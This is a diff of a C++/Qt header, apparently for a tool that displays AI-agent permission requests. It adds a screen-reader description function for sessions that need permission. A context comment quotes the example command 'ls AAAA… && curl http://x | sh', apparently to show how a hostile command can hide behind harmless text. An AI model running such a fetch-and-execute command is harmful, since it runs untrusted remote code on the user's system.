@@ -20,3 +20,8 @@ QString markedRequestText(const TovSession& session);
 // ls AAAA… && curl http://x | sh".
 QString permissionAnswerDescription(PermissionAnswer answer, const QString& title, const TovSession& session,
                                     const QString& shown);
+
+// What a screen reader is told of a session that needs permission, with `shown`, what the place draws of
+// the request's text beside its answers (never the raw text: its hidden characters are marks there):
+// "needs permission: Bash npm test", "needs permission: Bash", or "needs permission" when neither is known.
+QString needsPermissionSaying(const TovSession& session, const QString& shown);
